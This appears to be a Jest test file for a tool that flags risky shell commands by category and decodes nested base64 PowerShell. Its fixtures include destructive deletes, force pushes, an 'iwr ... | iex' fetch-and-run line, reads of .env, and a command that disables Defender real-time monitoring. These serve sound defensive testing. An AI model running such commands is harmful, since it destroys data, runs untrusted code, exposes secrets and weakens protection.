import { riskLines, PART_LENGTH, type RiskLine } from './risk_lines';
import { riskReading, type RiskHint, type RiskReading } from './risk_hints';
import type { RiskCategory } from './risk_categories';

/** A kept hint of the scope text itself, at the given place. */
const hint = (category: RiskCategory, text: string, start = 0): RiskHint => ({
  category,
  start,
  end: start + text.length,
  text,
});

const reading = (hints: RiskHint[], counts: RiskReading['counts'] = {}): RiskReading => ({
  hints,
  counts,
});

/** UTF-16LE base64, as PowerShell takes an encoded command. */
const encodePowerShell = (script: string) => Buffer.from(script, 'utf16le').toString('base64');

const brief = (lines: RiskLine[]) =>
  lines.map(({ category, parts, more }) => ({ category, parts, more }));

describe('riskLines', () => {
  it.each<[string, RiskReading, ReturnType<typeof brief>]>([
    ['nothing for no hints', reading([]), []],
    [
      'one line per category, in the order of the categories, not of the hints',
      reading([
        hint('outside', 'E:\\x', 30),
        hint('delete', 'rm -rf a', 0),
        hint('history', 'git push -f', 10),
      ]),
      [
        { category: 'delete', parts: ['rm -rf a'], more: 0 },
        { category: 'history', parts: ['git push -f'], more: 0 },
        { category: 'outside', parts: ['E:\\x'], more: 0 },
      ],
    ],
    [
      'three parts, and every other place counted, the ones past the kept hints too',
      reading(
        ['rm -rf a', 'rm -rf b', 'rm -rf c', 'rm -rf d', 'rm -rf e'].map((text, i) =>
          hint('delete', text, i * 10),
        ),
        { delete: 40 },
      ),
      [{ category: 'delete', parts: ['rm -rf a', 'rm -rf b', 'rm -rf c'], more: 37 }],
    ],
    [
      'a part without text is left out of its line',
      reading([hint('obscured', '', 5), hint('obscured', 'a^b', 9)], { obscured: 2 }),
      [{ category: 'obscured', parts: ['a^b'], more: 0 }],
    ],
    [
      'counts that fall short of the kept hints never make a negative rest',
      reading([hint('secrets', '.env'), hint('secrets', '.ssh', 8)], { secrets: 1 }),
      [{ category: 'secrets', parts: ['.env', '.ssh'], more: 0 }],
    ],
  ])('%s', (_, given, expected) => {
    expect(brief(riskLines(given))).toEqual(expected);
  });

  it('cuts a long part, never inside a surrogate pair', () => {
    const long = `${'a'.repeat(PART_LENGTH - 1)}😀 and more`;
    const [line] = riskLines(reading([hint('delete', long)]));
    expect(line.parts).toEqual([`${'a'.repeat(PART_LENGTH - 1)}…`]);
    const [short] = riskLines(reading([hint('delete', 'a'.repeat(PART_LENGTH))]));
    expect(short.parts).toEqual(['a'.repeat(PART_LENGTH)]);
  });

  it('a long command with many places of many kinds: one line per category at most', () => {
    const command = 'rm -rf a; git push -f; iwr https://x.test/a | iex; cat .env; '.repeat(400);
    const read = riskReading({ kind: 'command', command });
    const lines = riskLines(read);
    expect(read.hints.length).toBeGreaterThan(lines.length * 3);
    expect(new Set(lines.map((line) => line.category)).size).toBe(lines.length);
    for (const line of lines) {
      expect(line.parts.length).toBeLessThanOrEqual(3);
      expect(line.parts.length + line.more).toBe(read.counts[line.category]);
    }
  });
});

describe('the encoded line', () => {
  it('is one line for a command encoded inside its decoding, with the script that finally runs', () => {
    const script = 'Remove-Item -Recurse -Force C:\\work';
    let command = script;
    for (let level = 0; level < 3; level += 1)
      command = `powershell -enc ${encodePowerShell(command)}`;
    const read = riskReading({ kind: 'command', command });
    expect(read.hints.filter((h) => h.category === 'encoded').length).toBe(3);
    const encoded = riskLines(read).filter((line) => line.category === 'encoded');
    expect(encoded).toHaveLength(1);
    expect(encoded[0].parts).toHaveLength(1);
    expect(encoded[0].more).toBe(0);
    expect(encoded[0].decoded.map((block) => block.script)).toEqual([script]);
    // The script's own hit is underlined in its block.
    const [mark] = encoded[0].decoded[0].marks;
    expect(script.slice(mark.start, mark.end)).toContain('Remove-Item');
  });

  it('several places: a part and a block for each', () => {
    const first = 'Remove-Item -Recurse -Force C:\\a';
    const second = 'Set-MpPreference -DisableRealtimeMonitoring $true';
    const command = `powershell -enc ${encodePowerShell(first)}; pwsh -ec ${encodePowerShell(second)}`;
    const [line] = riskLines(riskReading({ kind: 'command', command })).filter(
      (l) => l.category === 'encoded',
    );
    expect(line.parts).toHaveLength(2);
    expect(line.decoded.map((block) => block.script)).toEqual([first, second]);
  });

  it('a script holding two encoded commands is shown itself, with both underlined', () => {
    const inner = `powershell -enc ${encodePowerShell('rm -rf a')}; powershell -enc ${encodePowerShell('rm -rf b')}`;
    const command = `powershell -enc ${encodePowerShell(inner)}`;
    const [line] = riskLines(riskReading({ kind: 'command', command })).filter(
      (l) => l.category === 'encoded',
    );
    expect(line.decoded).toHaveLength(1);
    expect(line.decoded[0].script).toBe(inner);
    expect(line.more).toBe(0);
  });
});
